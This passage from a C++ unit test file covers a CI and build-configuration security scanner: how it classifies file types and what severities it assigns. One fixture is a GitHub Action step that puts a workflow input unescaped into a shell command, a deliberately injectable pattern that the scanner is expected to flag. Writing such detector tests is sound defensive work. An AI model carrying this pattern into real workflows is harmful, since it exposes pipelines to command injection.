    for (const Finding& f : read_source(SourceKind::GithubAction, ".github/actions/x/action.yml",
                                        "runs:\n  steps:\n    - run: echo ${{ inputs.TAG }} ${{ inputs.other }}\n",
                                        callers)
                                .findings)
        got.push_back(std::string(to_string(f.severity)));
    EXPECT_EQ(got, (std::vector<std::string>{"error", "note"}));
    EXPECT_TRUE(findings("on: push\njobs:\n  a:\n    steps:\n      - uses: actions/checkout@v4\n        with:\n"
                         "          ref: ${{ github.event.pull_request.head.sha }}\n")
                    .empty());
}

TEST(ScanReaders, SourceKinds) {
    EXPECT_EQ(source_kind_of("a/.github/workflows/ci.yaml", ""), SourceKind::GithubWorkflow);
    EXPECT_EQ(source_kind_of(".github/workflows/sub/ci.yaml", ""), std::nullopt);
    EXPECT_EQ(source_kind_of("x/Dockerfile.dev", ""), SourceKind::Dockerfile);
    EXPECT_EQ(source_kind_of("GNUmakefile", ""), SourceKind::Makefile);
    EXPECT_EQ(source_kind_of("sub/Makefile.am", ""), SourceKind::Makefile);
    EXPECT_EQ(source_kind_of("dockerfile", ""), SourceKind::Dockerfile);
    EXPECT_EQ(source_kind_of("Dockerfile-dev", ""), SourceKind::Dockerfile);
    EXPECT_EQ(source_kind_of("x/.circleci/config.yml", ""), SourceKind::CircleCi);
    EXPECT_EQ(source_kind_of(".circleci/other.yml", ""), std::nullopt);
    EXPECT_EQ(source_kind_of("azure-pipelines.release.yml", ""), SourceKind::AzurePipelines);
    EXPECT_EQ(source_kind_of(".azure-pipelines/build.yaml", ""), SourceKind::AzurePipelines);
    EXPECT_EQ(source_kind_of(".buildkite/pipeline.deploy.yml", ""), SourceKind::Buildkite);
    EXPECT_EQ(source_kind_of("x.buildkite/pipeline.yml", ""), std::nullopt);
    EXPECT_EQ(source_kind_of("Taskfile.dist.yaml", ""), SourceKind::Taskfile);
    EXPECT_EQ(source_kind_of("Taskfile.other.yml", ""), std::nullopt);
    EXPECT_EQ(source_kind_of(".cirrus.yml", ""), SourceKind::CirrusCi);
    EXPECT_EQ(source_kind_of(".pre-commit-config.yaml", ""), SourceKind::PreCommit);
    EXPECT_EQ(source_kind_of(".devcontainer/python/devcontainer.json", ""), SourceKind::DevContainer);
    EXPECT_EQ(source_kind_of("a/.devcontainer.json", ""), SourceKind::DevContainer);
    EXPECT_EQ(source_kind_of("x/devcontainer.json", ""), std::nullopt);
    EXPECT_EQ(source_kind_of(".vscode/tasks.json", ""), SourceKind::VscodeTasks);
    EXPECT_EQ(source_kind_of("ci/Jenkinsfile.release", ""), SourceKind::Jenkinsfile);
    EXPECT_EQ(source_kind_of("build.just", ""), SourceKind::Justfile);
    EXPECT_EQ(source_kind_of("Justfile", ""), SourceKind::Justfile);
    EXPECT_EQ(source_kind_of("tox.ini", ""), SourceKind::ToxIni);
    EXPECT_EQ(source_kind_of("bin/run", "#!/usr/bin/env -S bash -e\n"), SourceKind::ShellScript);
    EXPECT_EQ(source_kind_of("bin/run", "#!/usr/bin/python3\n"), std::nullopt);
    EXPECT_EQ(source_kind_of("run.py", "#!/bin/sh\n"), std::nullopt);
    EXPECT_TRUE(read_source(SourceKind::ShellScript, "bin/run", "#!/bin/zsh\nls\n").commands.at(0).zsh);
}

}  // namespace
